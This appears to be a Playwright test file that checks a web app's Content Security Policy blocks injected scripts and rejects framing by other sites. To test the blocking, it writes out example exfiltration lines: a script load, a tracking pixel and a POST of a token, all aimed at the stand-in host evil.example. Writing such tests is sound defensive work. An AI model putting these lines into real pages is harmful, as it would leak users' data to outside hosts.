import { expectAccessible } from './a11y';
import { expect, test } from './fixtures';
import { openApp } from './helpers';

// What the page's policy is for: a script that got into the page runs nothing, loads
// nothing from elsewhere and sends nothing out, and no other site can frame the app.
// These use the plain page: the refusals are the point, where `app` would fail on them.

type Probe = { nvRefused?: string[]; nvRan?: boolean };

test('a script slipped into the page neither runs nor reaches another site', async ({
  page,
  baseURL,
}) => {
  await page.addInitScript(() => {
    const probe = window as unknown as Probe;
    probe.nvRefused = [];
    document.addEventListener('securitypolicyviolation', (event) => {
      // The directive and the origin refused ("inline" for an inline script).
      const where = event.blockedURI.split('/').slice(0, 3).join('/');
      probe.nvRefused?.push(`${event.effectiveDirective} ${where}`);
    });
  });
  await openApp(page);
  await expectAccessible(page);

  await page.evaluate(() => {
    const inline = document.createElement('script');
    inline.textContent = '(window).nvRan = true';
    document.body.appendChild(inline);
    const outside = document.createElement('script');
    outside.src = 'https://evil.example/steal.js';
    document.body.appendChild(outside);
    const pixel = new Image();
    pixel.src = `https://evil.example/p.png?t=${encodeURIComponent(localStorage.length)}`;
    void fetch('https://evil.example/collect', { method: 'POST', body: 'token' }).catch(
      () => undefined,
    );
  });

  await expect
    .poll(() => page.evaluate(() => (window as unknown as Probe).nvRefused?.sort()))
    .toEqual([
      'connect-src https://evil.example',
      'img-src https://evil.example',
      'script-src-elem https://evil.example',
      'script-src-elem inline',
    ]);
  expect(await page.evaluate(() => (window as unknown as Probe).nvRan)).toBeUndefined();
  // The app's own requests still go through.
  const menu = await page.evaluate(async (origin) => {
    const res = await fetch(`${origin}/api/APP/menu`);
    return res.status;
  }, baseURL);
  expect(menu).toBe(200);
});

test('another page cannot frame the app', async ({ page, baseURL }) => {
  const framed = page.waitForEvent('framenavigated', (f) => f !== page.mainFrame());
  await page.setContent(`<iframe id="app" src="${baseURL}/" width="300" height="300"></iframe>`);
  // The browser shows its own error page in the frame instead of the app.
  expect((await framed).url()).not.toContain(String(baseURL));
});
